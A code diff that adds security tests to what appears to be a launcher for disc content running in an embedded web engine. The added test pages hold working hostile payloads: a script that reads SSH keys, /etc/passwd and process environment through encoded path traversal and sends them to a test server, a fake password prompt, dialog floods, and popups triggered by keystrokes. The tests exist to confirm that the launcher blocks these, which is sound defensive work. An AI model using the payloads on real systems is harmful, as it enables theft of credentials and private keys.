@@ -134,6 +134,10 @@ class AttackServer:
                     return
                 if route == "/windows.html":
                     body = WINDOWS_PAGE
+                elif route == "/dialogs.html":
+                    body = DIALOGS_PAGE
+                elif route == "/sly.html":
+                    body = SLY_PAGE
                 elif route == "/many.html":
                     body = MANY_WINDOWS_PAGE
                 elif route == "/attack.html":
@@ -366,6 +370,87 @@ def engine_windows_open_only_for_the_disc(launcher):
             nothing_started(markers, "a web frame's windows", allowed=("player", "installer"))
 
 
+# A web frame's script dialogs: a question and a password prompt in the site's own words, a text of
+# twenty million characters and an endless row of alerts. It reports what the user answered.
+DIALOGS_PAGE = """<!DOCTYPE html><html><body style='margin:0;background:#080'><script>
+alert('Your disc needs attention');
+const confirmed = confirm('Allow this site to install updates?');
+const typed = prompt('Password for your disc', '');
+alert('x'.repeat(20000000));
+for (let i = 0; i < 200; ++i) alert(i);
+const r = new XMLHttpRequest();
+r.open('GET', `/dialogs-done?confirm=${confirmed}&prompt=${typed}`, false);
+r.send();
+</script></body></html>"""
+
+
+def peak_memory_kb(pid):
+    """The peak resident memory of a process so far (VmHWM), in kB."""
+    for line in Path(f"/proc/{pid}/status").read_text().splitlines():
+        if line.startswith("VmHWM:"):
+            return int(line.split()[1])
+    return 0
+
+
+@scenario
+def script_dialogs_show_only_for_the_disc(launcher):
+    loopback_up()
+    with AttackServer() as web:
+        frame = (f'<iframe src="{web.url}/dialogs.html" style="position:absolute;left:10px;top:100px;'
+                 'width:300px;height:200px;border:0"></iframe>')
+        # The disc's own boxes show, one text of them twenty million characters long; the page paints
+        # what the user answered.
+        long_alert = ("<button onclick=\"alert('y'.repeat(20000000)); document.body.style.background = "
+                      "'rgb(0,0,160)'\" style='position:absolute;left:410px;top:10px;width:180px;height:60px'>"
+                      "alert</button>")
+        question = ("<button onclick=\"document.body.style.background = confirm('Go on?') ? "
+                    "'rgb(0,160,0)' : 'rgb(160,0,0)'\" style='position:absolute;left:410px;top:100px;"
+                    "width:180px;height:60px'>confirm</button>")
+        with Session(launcher, {INDEX: page(long_alert, question, frame)}) as session:
+            markers = stubbed_disc(session)
+            process = session.start()
+            window = wait_ready(session)
+            shown = visible_windows()
+            poll(lambda: any(path.startswith("/dialogs-done") for path in web.requests),
+                 "the web frame's dialogs to be answered")
+            answered = next(path for path in web.requests if path.startswith("/dialogs-done"))
+            check(answered == "/dialogs-done?confirm=false&prompt=null", f"the web frame got {answered}")
+            check(visible_windows() == shown, "a web frame's dialog was shown")
+            click(window, 500, 40)
+            box = poll(lambda: visible_windows() - shown, "the disc's alert to show")
+            peak = peak_memory_kb(process.pid)
+            print(f"launcher peak memory with a 20-million-character alert shown: {peak // 1024} MB")
+            check(peak < 400 * 1024, f"the launcher took {peak // 1024} MB to show a long alert")
+            key(next(iter(box)), "Return")
+            wait_colour(window, (0, 0, 160))
+            click(window, 500, 130)
+            box = poll(lambda: visible_windows() - shown, "the disc's confirm box to show")
+            key(next(iter(box)), "Return")
+            wait_colour(window, (0, 160, 0))
+            stays_running(process, 0.2)
+            nothing_started(markers, "a web frame's dialogs")
+
+
+@scenario
+def a_page_that_asks_again_and_again_still_lets_the_user_close(launcher):
+    """A disc page that asks for its print window or an alert in an endless loop: once the user has
+    closed the first, no other opens until the user clicks in the view, and Escape closes the launcher."""
+    for ask in ("print()", "alert('again')"):
+        body = page(f"<script>addEventListener('load', () => setTimeout(() => {{ for (;;) {ask}; }}, 1000));"
+                    "</script>")
+        with Session(launcher, {INDEX: body}) as session:
+            process = session.start()
+            window = wait_ready(session)
+            shown = visible_windows()
+            opened = poll(lambda: visible_windows() - shown, f"the page's first {ask} to open its window")
+            key(next(iter(opened)), "Escape")
+            poll(lambda: visible_windows() == shown, f"the {ask} window to close")
+            stays_running(process, 1.0)
+            check(visible_windows() == shown, f"the page's {ask} opened another window unasked")
+            key(window, "Escape")
+            wait_exit(process, f"Escape to close the launcher under an endless {ask}")
+
+
 # A second program on the display that the user drags from: a source that offers `uri` as a link, a
 # file list and text, and a drop target of its own, which writes what it receives to `received`.
 DRAG_PROGRAM = r"""
@@ -508,6 +593,45 @@ def one_browser_launch_per_click(launcher):
             check(not any(path.startswith("/popup") for path in web.requests), "the launcher loaded a popup itself")
 
 
+# A web frame that asks for a window on input that was not for it: every letter typed into its field,
+# and the moment it loses the focus because the user clicked elsewhere.
+SLY_PAGE = """<!DOCTYPE html><html><body style='margin:0;background:#080;height:100%'>
+<input id=field style='position:absolute;left:0;top:0;width:280px;height:80px'><script>
+const report = (what) => { const r = new XMLHttpRequest(); r.open('GET', what, false); r.send(); };
+let typed = 0;
+document.getElementById('field').oninput = () => { window.open('/popup?on=letter'); report('/typed?n=' + ++typed); };
+window.onblur = () => { window.open('/popup?on=blur'); report('/blurred'); };
+</script></body></html>"""
+
+
+@scenario
+def a_web_frame_opens_the_browser_only_for_its_own_click(launcher):
+    loopback_up()
+    with AttackServer() as web:
+        frame = (f'<iframe src="{web.url}/sly.html" style="position:absolute;left:10px;top:100px;'
+                 'width:300px;height:100px;border:0"></iframe>')
+        with Session(launcher, {INDEX: page(grid_link(0, "lesson", "javascript:tsShowYouTube('disc')"), frame)}) as session:
+            markers = stubbed_disc(session)
+            launches = session.marker("launches")
+            (session.root / "browser.sh").write_text(f'#!/bin/sh\necho "$1" >> "{launches}"\n')
+            process = session.start()
+            window = wait_ready(session)
+            poll(lambda: web.asked_for("/sly.html"), "the web frame to load")
+            # A click into the frame's field, then five letters: the click asked for no window, and
+            # the letters are no clicks; the first letter is the only request the click can stand for.
+            click(window, 10 + 150, 100 + 40)
+            run("xdotool", "type", "--delay", "50", "abcde")
+            poll(lambda: web.asked_for("/typed?n=5"), "the web frame to see five letters")
+            # A click on the disc's page takes the focus from the frame, whose blur handler asks again.
+            click(window, 700, 500)
+            poll(lambda: web.asked_for("/blurred"), "the web frame to lose the focus")
+            click(window, *link_centre(0))
+            read_words(markers["player"])
+            stays_running(process, 0.5)
+            opened = launches.read_text().splitlines() if launches.exists() else []
+            check(opened == [f"{web.url}/popup?on=letter"], f"the browser got {opened}")
+
+
 # Outside the disc, red: holds a disc page in a frame and, at a click, sends the top frame to a disc
 # address that fails to load, calling the disc page's lesson function as often as it can until the
 # engine's error page replaces it. Until then the view's own address names that disc address.
@@ -536,13 +660,79 @@ def a_pending_disc_address_commands_nothing(launcher):
         index.write_text(index.read_text().replace("OUTSIDE", outside.as_uri()))
         process = session.start()
         window = wait_ready(session)
+        # A disc page shows no file beside the disc: the page outside never shows. Were it shown, a
+        # click on it would send the top frame to a disc address that fails to load.
         click(window, *link_centre(0))
-        wait_colour(window, red)
-        click(window, 400, 300)
-        poll(lambda: pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) != red or markers["player"].exists(),
-             "the engine's error page to replace the page outside the disc")
+        stays_running(process, 1.0)
+        if pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) == red:
+            click(window, 400, 300)
+            poll(lambda: pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) != red or markers["player"].exists(),
+                 "the engine's error page to replace the page outside the disc")
         stays_running(process, 0.2)
         nothing_started(markers, "a page outside the disc")
+
+
+# A disc page that reads the user's files and its own, and sends what it read to the web site.
+READING_PAGE = """<!DOCTYPE html><html><body style='margin:0'><script>
+const read = (url) => {{ try {{ const r = new XMLHttpRequest(); r.open('GET', url, false); r.send();
+                             return r.responseText; }} catch (e) {{ return ''; }} }};
+const climb = (step) => '{disc}' + step.repeat(30) + 'etc/passwd';
+const got = [read('{secret}'), read('file:///proc/self/environ'), read('{home}'), read('file:///etc/passwd'),
+             read(climb('%2e%2e/')), read(climb('..%2f')), read(climb('.%2e/')), read('{disc}../home/.ssh/id_rsa')];
+const own = read('data.txt');
+fetch('{web}/report?own=' + encodeURIComponent(own) + '&got=' + encodeURIComponent(got.join('|')), {{mode: 'no-cors'}})
+  .finally(() => {{ document.body.style.background = 'rgb{ready}'; }});
+</script><iframe src='{secret}'></iframe><img src='{secret}'></body></html>"""
+
+
+@scenario
+def a_disc_page_reads_only_the_disc(launcher):
+    loopback_up()
+    with AttackServer() as web:
+        with Session(launcher, {"Help/Welcome/data.txt": "disc data"}) as session:
+            secret = session.home / ".ssh" / "id_rsa"
+            secret.parent.mkdir()
+            secret.write_text("SECRET-KEY-TEXT\n")
+            (session.disc / INDEX).write_text(READING_PAGE.format(
+                secret=secret.as_uri(), home=session.home.as_uri() + "/", disc=session.disc.as_uri() + "/",
+                web=web.url, ready=READY))
+            process = session.start()
+            wait_ready(session)
+            report = next(path for path in web.requests if path.startswith("/report"))
+            check("own=disc data" in report, f"the disc page could not read its own file: {report}")
+            check(report.endswith("got=|||||||"), f"the disc page read the user's files: {report[:300]}")
+            stays_running(process, 0.2)
+
+
+# Paints whether the page-command bridge came into it: its functions exist in the page's window.
+BRIDGE_PROBE = ("<!DOCTYPE html><html><body style='margin:0'><script>document.body.style.background = "
+                "typeof window.ts_doit === 'function' ? 'rgb(200,0,0)' : 'rgb(0,0,200)';</script></body></html>")
+
+
+@scenario
+def a_star_in_the_disc_folder_name_names_that_folder_alone(launcher):
+    """The bridge goes into the pages below the disc folder, whose name the engine's allow list would
+    read as a pattern; a folder beside it whose name the pattern would match gets none."""
+    with Session(launcher, {}) as session:
+        starred = session.root / "disc*"
+        session.disc.rename(starred)
+        session.disc = starred
+        neighbour = session.root / "disc-next" / "page.html"
+        neighbour.parent.mkdir()
+        neighbour.write_text(BRIDGE_PROBE)
+        (session.disc / INDEX).parent.mkdir(parents=True)
+        (session.disc / INDEX).write_text(page(grid_link(0, "lesson", "javascript:tsShowYouTube('disc')"),
+                                               grid_link(1, "next", neighbour.as_uri())))
+        markers = stubbed_disc(session)
+        process = session.start()
+        window = wait_ready(session)
+        click(window, *link_centre(0))
+        check(read_words(markers["player"])[1:] == ["disc"], "the disc's own page could not command")
+        # A disc page shows no file beside the disc; were it shown, it would get no bridge.
+        click(window, *link_centre(1))
+        stays_running(process, 1.0)
+        check(pixel(window, 10, 10) != (200, 0, 0), "the bridge came into a page beside the disc folder")
+        nothing_started(markers, "a page beside the disc folder", allowed=("player",))
 
 
 def env_stub(marker):
